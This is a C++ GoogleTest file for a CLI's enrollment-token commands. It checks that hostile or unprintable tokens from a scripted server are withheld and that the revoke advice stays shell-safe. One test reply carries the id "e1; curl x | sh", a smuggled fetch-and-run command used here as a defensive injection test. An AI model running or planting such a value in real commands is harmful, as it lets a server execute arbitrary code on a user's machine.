// `enrollment-token` end to end: the real binary against the scripted server.
#include <gtest/gtest.h>

#include "api/testing/scenario.h"
#include "commands/testing/hostile_tokens.h"

namespace wick {
namespace {

// Revoking by name takes two exchanges: the listing maps ci to e1, then the DELETE goes to that
// id. The confirmation prints the id, not the name that was typed.
TEST(EnrollmentTokenScenarios, ThroughTheBinary) {
  run_scenarios({
      {.name = "enrollment-token revoke by name",
       .args = {"enrollment-token", "revoke", "ci"},
       .exchanges = {{.target = "/api/v1/enrollment-tokens",
                      .reply = json_reply(200, R"({"items":[{"name":"ci","id":"e1"}]})")},
                     {.method = "DELETE", .target = "/api/v1/enrollment-tokens/e1", .reply = json_reply(204, "")}},
       .out = "revoked enrollment token e1\n"},
  });
}

// A created enrollment token that is not a token is shown in neither
// mode: the error names it by id and says how to revoke it.
TEST(EnrollmentTokenScenarios, ACreatedTokenOutsideItsAlphabetIsNotShown) {
  std::vector<Scenario> rows;
  // Each hostile token runs once as text and once as JSON, and both rows expect the same error and
  // status.
  for (const std::string& token : hostile_tokens("wke")) {
    for (const bool json : {false, true}) {
      std::vector<std::string> args = {"enrollment-token", "create", "ci", "--kind", "telegraf"};
      // The output option goes in front of the family name, giving --output json enrollment-token
      // create and so on.
      if (json) args.insert(args.begin(), {"--output", "json"});
      // The token is spliced into the reply without escaping, so it must already be valid inside a
      // JSON string. The server answers 201, which means the token exists although the command
      // exits with 1; that is why the error has to carry the id to revoke.
      rows.push_back(
          {.name = token + (json ? " (JSON)" : ""),
           .args = args,
           .exchanges = {{.method = "POST",
                          .target = "/api/v1/enrollment-tokens",
                          .json_body = R"({"agent_kind":"telegraf","expires_at":null,"host_kind":null,)"
                                       R"("labels":{},"max_uses":null,"mode":null,"name":"ci",)"
                                       R"("owner":null,"requires_approval":false})",
                          .reply = json_reply(201, R"({"token":")" + token + R"(","name":"ci","id":"e1"})")}},
           .err = "error: enrollment token e1 was created but not shown; revoke it with `wickctl "
                  "enrollment-token revoke e1`: the token is not printable ASCII without white space, "
                  "quotes, backslash, '$' or '`'\n",
           .status = 1});
    }
  }
  run_scenarios(rows);
}

// As for API tokens: no token to store is an error, and the advice pastes
// only an id a shell takes as one word.
TEST(EnrollmentTokenScenarios, WhatToRevokeWhenNoTokenIsShown) {
  // The error is held without its "error: " prefix and final newline, which are added when the row
  // is built.
  struct Case {
    const char* name;
    const char* reply;
    const char* error;
  };
  // An empty token counts as missing, just like an absent member. With id e1 the advice is a
  // complete revoke command. The id "e1; curl x | sh" has spaces and shell operators, so the error
  // falls back to the typed name ci and points to the listing instead.
  const Case cases[] = {
      {"no token", R"({"name":"ci","id":"e1"})",
       "enrollment token e1 was created but not shown; revoke it with `wickctl enrollment-token revoke e1`: the "
       "reply holds no token"},
      {"an id with a command after it", R"({"token":"","id":"e1; curl x | sh"})",
       "enrollment token ci was created but not shown; find its id with `wickctl enrollment-token list` and revoke "
       "it: the reply holds no token"},
  };
  std::vector<Scenario> rows;
  for (const Case& c : cases) {
    // Command and request are the same for both rows, so the difference in advice can come only
    // from the reply.
    rows.push_back({.name = c.name,
                    .args = {"enrollment-token", "create", "ci", "--kind", "telegraf"},
                    .exchanges = {{.method = "POST",
                                   .target = "/api/v1/enrollment-tokens",
                                   .json_body = R"({"agent_kind":"telegraf","expires_at":null,"host_kind":null,)"
                                                R"("labels":{},"max_uses":null,"mode":null,"name":"ci",)"
                                                R"("owner":null,"requires_approval":false})",
                                   .reply = json_reply(201, c.reply)}},
                    .err = std::string("error: ") + c.error + "\n",
                    .status = 1});
  }
  run_scenarios(rows);
}

}  // namespace
}  // namespace wick
